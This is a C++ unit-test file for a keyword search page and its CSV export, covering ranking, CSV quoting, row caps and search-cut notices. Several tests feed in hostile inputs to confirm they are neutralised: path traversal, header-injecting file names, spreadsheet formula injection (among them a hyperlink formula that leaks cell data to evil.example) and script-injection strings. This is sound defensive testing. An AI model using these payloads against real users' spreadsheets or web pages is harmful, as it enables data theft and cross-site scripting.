// The search page for people and its CSV download: the count of matches, the minimum count,
// rank order, RFC 4180 fields, the row cap, and a file name the term cannot break out of.

#include "TestSupport.h"

#include "service/src/http/SearchPage.h"
#include "service/src/http/Service.h"

#include <gtest/gtest.h>

#include <sstream>

using namespace tarvelo;
using namespace tarvelo::test;

namespace {

const char kBom[] = "\xEF\xBB\xBF";

const Rows kRows = {{"coffee", 500},
                    {"coffee, black", 400},
                    {"coffee 12\" cup", 300},
                    {"decaf coffee", 200},
                    {"\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5 coffee", 150},
                    {"coffee shop", 100},
                    {"tea", 50}};

std::vector<std::string> Lines(const std::string& csv) {
    std::vector<std::string> lines;
    std::size_t at = 0;
    for (std::size_t end; (end = csv.find("\r\n", at)) != std::string::npos; at = end + 2)
        lines.push_back(csv.substr(at, end - at));
    EXPECT_EQ(at, csv.size()) << "every line ends in CRLF";
    return lines;
}

TEST(SearchPage, CsvHoldsEveryMatchInRankOrder) {
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    const struct {
        std::string query;
        std::vector<std::string> lines;
    } cases[] = {
        {"q=coffee",
         {"Keyword,Count", "coffee,500", "\"coffee, black\",400", "\"coffee 12\"\" cup\",300",
          "decaf coffee,200", "\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5 coffee,150", "coffee shop,100"}},
        {"q=coffee&min=200",
         {"Keyword,Count", "coffee,500", "\"coffee, black\",400", "\"coffee 12\"\" cup\",300",
          "decaf coffee,200"}},
        {"q=coffee+-decaf&min=150",
         {"Keyword,Count", "coffee,500", "\"coffee, black\",400", "\"coffee 12\"\" cup\",300",
          "\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5 coffee,150"}},
        {"q=%22coffee+shop%22", {"Keyword,Count", "coffee shop,100"}},
        {"q=-coffee", {"Keyword,Count"}},
        {"q=coffee&min=501", {"Keyword,Count"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.query);
        const SAnswer answer = service.Handle("GET", "/search.csv?" + c.query);
        ASSERT_EQ(answer.status, 200) << answer.body;
        EXPECT_EQ(answer.contentType, "text/csv; charset=utf-8");
        ASSERT_EQ(answer.body.compare(0, 3, kBom), 0);
        EXPECT_EQ(Lines(answer.body.substr(3)), c.lines);
    }
}

TEST(SearchPage, CsvStopsAtItsRowCapAndThePageSaysSo) {
    Rows many;
    for (std::size_t i = 0; i < kMaxCsvRows + 5; ++i)
        many.push_back({"shoe " + std::to_string(i), 1000000 - static_cast<long long>(i)});
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, many), CCodePage("1252"));
    const std::string csv = service.Handle("GET", "/search.csv?q=shoe").body;
    const std::vector<std::string> lines = Lines(csv.substr(3));
    ASSERT_EQ(lines.size(), kMaxCsvRows + 1);
    EXPECT_EQ(lines[1], "shoe 0,1000000");
    EXPECT_EQ(lines.back(), "shoe 99999,900001");
    const std::string page = service.Handle("GET", "/search?q=shoe").body;
    EXPECT_NE(page.find("More than 100,000 keywords match."), std::string::npos);
    EXPECT_NE(service.Handle("GET", "/search?q=shoe&min=999996")
                  .body.find("5 keywords match with a count of at least 999,996."),
              std::string::npos);
}

TEST(SearchPage, PageCountsMatchesAndLinksTheCsv) {
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    const SAnswer answer = service.Handle("GET", "/search?q=coffee+-decaf&min=150");
    ASSERT_EQ(answer.status, 200);
    const std::string& page = answer.body;
    EXPECT_NE(page.find("4 keywords match with a count of at least 150."), std::string::npos);
    EXPECT_NE(page.find("<a href=\"/search.csv?q=coffee%20-decaf&amp;min=150\" download>Download "
                        "CSV</a>"),
              std::string::npos);
    EXPECT_NE(page.find("name=\"min\" size=\"8\" value=\"150\""), std::string::npos);
    EXPECT_NE(page.find("value=\"coffee -decaf\""), std::string::npos);
    EXPECT_NE(page.find("coffee 12&quot; cup"), std::string::npos);
    // The page is UTF-8 though the service is served in Windows-1252, which has no Cyrillic.
    EXPECT_NE(page.find("<td>\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5 coffee</td>"), std::string::npos);
    EXPECT_EQ(page.find("decaf", page.find("<table")), std::string::npos);
    EXPECT_NE(service.Handle("GET", "/search?q=tulip").body.find("0 keywords match."),
              std::string::npos);
}

TEST(SearchPage, BadSearchesAreAnsweredPlainly) {
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    const std::pair<std::string, int> cases[] = {
        {"/search?q=coffee&min=abc", 400},
        {"/search.csv?q=coffee&min=-5", 400},
        {"/search?q=coffee&min=%2", 400},
        {"/search?q=%3Cb%3E", 400},
        {"/search.csv?q=a%0Ab", 400},
        {"/search?q=" + std::string(201, 'a'), 414},
        {"/search?q=", 303},
        {"/search.csv?q=+++", 303},
        {"/search?q=coffee&min=", 200},
        {"/search?min=3&q=coffee", 200},
    };
    for (const auto& [target, status] : cases) {
        const SAnswer answer = service.Handle("GET", target);
        EXPECT_EQ(answer.status, status) << target.substr(0, 60);
        EXPECT_EQ(answer.disposition.empty(), status != 200 || target.rfind("/search?", 0) == 0)
            << target.substr(0, 60);
    }
}

TEST(SearchPage, FileNameCarriesNothingButLettersDigitsAndDashes) {
    const std::pair<const char*, const char*> names[] = {
        {"coffee -decaf", "keywords-coffee-decaf.csv"},
        {"\"Coffee Shop\"", "keywords-coffee-shop.csv"},
        {"../../etc/passwd", "keywords-etc-passwd.csv"},
        {"a\"; filename=x.exe", "keywords-a-filename-x-exe.csv"},
        {"caf\xC3\xA9", "keywords-caf.csv"},
        {"\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5", "keywords.csv"},
        {"*", "keywords.csv"},
    };
    for (const auto& [term, name] : names)
        EXPECT_EQ(CsvFileName(term), name) << term;
    const std::string longName = CsvFileName(std::string(300, 'x'));
    EXPECT_EQ(longName, "keywords-" + std::string(60, 'x') + ".csv");

    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    EXPECT_EQ(service.Handle("GET", "/search.csv?q=..%2F..%2Fcoffee%22%3B+x%3D%22%5C").disposition,
              "attachment; filename=\"keywords-coffee-x.csv\"; "
              "filename*=UTF-8''keywords-coffee-x.csv");
}

// Keywords a spreadsheet would take for formulas (Search Console queries are typed by anyone)
// get a leading "'" in the download, and the service's own import reads it back off: the
// download imported again gives exactly the keywords it lists, also those that really begin
// with "'".
TEST(SearchPage, CsvCellsAreNoFormulasAndImportBackAsTheyWere) {
    const std::pair<std::string, std::string> keywords[] = {
        // keyword, its line in the file
        {"=hyperlink(\"http://evil.example/?\"&a1,\"coffee\")",
         "\"'=hyperlink(\"\"http://evil.example/?\"\"&a1,\"\"coffee\"\")\",9"},
        {"@cmd(1) coffee", "'@cmd(1) coffee,8"},
        {"+1 coffee", "'+1 coffee,7"},
        {"-5 coffee", "'-5 coffee,6"},
        {"'=coffee", "''=coffee,5"},
        {"''+ coffee", "'''+ coffee,4"},
        {"'quoted coffee", "'quoted coffee,3"},
        {"coffee =x", "coffee =x,2"},
        {"coffee", "coffee,1"},
    };
    CScratch scratch;
    const std::string db = MakeInventory(scratch, {});
    std::int64_t count = 0;
    for (auto it = std::rbegin(keywords); it != std::rend(keywords); ++it)
        InsertDirectly(db, it->first, ++count);
    CSuggestService service(db, CCodePage("1252"));
    const std::string csv = service.Handle("GET", "/search.csv?q=coffee").body;
    std::vector<std::string> lines = {"Keyword,Count"};
    for (const auto& keyword : keywords)
        lines.push_back(keyword.second);
    EXPECT_EQ(Lines(csv.substr(3)), lines);

    SImportOptions options;
    options.progress = SImportOptions::EProgress::Never;
    const std::string again = scratch.Path("again.db");
    ImportFiles(again, {scratch.Write("keywords-coffee.csv", csv)}, options, nullptr);
    EXPECT_EQ(StoredRows(again), StoredRows(db));
}

// A phrase's walk stops after kMaxWalkTurnedDown candidates with its words but not the phrase.
// The page and the CSV file say so, also when every match lies past the stop; the CSV says it
// on its first line, which the service's own import skips as a title line.
TEST(SearchPage, AWalkCutShortSaysSoOnThePageAndInTheCsv) {
    Rows rows;
    for (int i = 0; i < 50; ++i)
        rows.push_back({"ra rb top" + std::to_string(i), 10000000 - i});
    for (std::size_t i = 0; i < kMaxWalkTurnedDown; ++i)
        rows.push_back({"rb " + std::to_string(i) + " ra", 5000000 - static_cast<long long>(i)});
    for (int i = 0; i < 50; ++i) {
        rows.push_back({"ra rb low" + std::to_string(i), 100 - i});
        rows.push_back({"rb ra low" + std::to_string(i), 100 - i});
    }
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, rows), CCodePage("1252"));
    const std::string note = "The search stopped after 100,000 keywords that have the words of a "
                             "phrase but not the phrase, so keywords ranked below them may match "
                             "too.";
    const struct {
        const char* query;
        std::string says;
        std::size_t rows;
    } cases[] = {
        {"q=%22ra+rb%22", "At least 50 keywords match. " + note, 50},
        {"q=%22rb+ra%22", "No keyword found before the search stopped. " + note, 0},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.query);
        const SAnswer page = service.Handle("GET", std::string("/search?") + c.query);
        ASSERT_EQ(page.status, 200);
        EXPECT_NE(page.body.find(c.says), std::string::npos) << page.body.substr(0, 2000);
        const SAnswer csv = service.Handle("GET", std::string("/search.csv?") + c.query);
        const std::vector<std::string> lines = Lines(csv.body.substr(3));
        ASSERT_EQ(lines.size(), c.rows + 2);
        EXPECT_EQ(lines[0], "\"Incomplete list: " + note + "\"");
        EXPECT_EQ(lines[1], "Keyword,Count");
        if (c.rows == 0)
            continue;
        SImportOptions options;
        options.progress = SImportOptions::EProgress::Never;
        const SImportResult result = ImportFiles(
            scratch.Path("again.db"), {scratch.Write("cut.csv", csv.body)}, options, nullptr);
        EXPECT_EQ(result.keywordsAfter, static_cast<std::int64_t>(c.rows));
        EXPECT_EQ(result.files.at(0).headerLine, 2);
    }
    // A walk that is not cut short says nothing of it.
    EXPECT_EQ(service.Handle("GET", "/search.csv?q=top7").body,
              std::string(kBom) + "Keyword,Count\r\nra rb top7,9999993\r\n");
}

// The pages made for browsers write every keyword, term and text as HTML text, whatever the
// inventory holds (here keywords written into it with SQLite, past every check of an import).
TEST(SearchPage, BrowserPagesEscapeEveryCell) {
    CScratch scratch;
    const std::string db = MakeInventory(scratch, {{"coffee shop", 5}});
    InsertDirectly(db, "coffee <img src=x onerror=alert(1)>", 100);
    InsertDirectly(db, "coffee \"><script>alert(2)</script>", 200);
    for (const char* codePage : {"1252", "UTF-8"}) {
        CSuggestService service(db, CCodePage(codePage));
        for (const std::string target :
             {"/search?q=coffee", "/search?q=coffee+-shop&min=1", "/search?q=%22coffee+img%22",
              "/search?q=coffee*", "/", "/help", "/about", "/nowhere%3Cimg%3E",
              "/search?q=%26lt%3Bimg%22"}) {
            const SAnswer answer = service.Handle("GET", target);
            SCOPED_TRACE(std::string(codePage) + " " + target);
            EXPECT_EQ(answer.body.find("<img"), std::string::npos);
            EXPECT_EQ(answer.body.find("<script"), std::string::npos);
        }
        const std::string page = service.Handle("GET", "/search?q=coffee").body;
        EXPECT_NE(page.find("coffee &lt;img src=x onerror=alert(1)&gt;"), std::string::npos);
        EXPECT_NE(page.find("coffee &quot;&gt;&lt;script&gt;alert(2)&lt;/script&gt;"),
                  std::string::npos);
    }
}

} // namespace
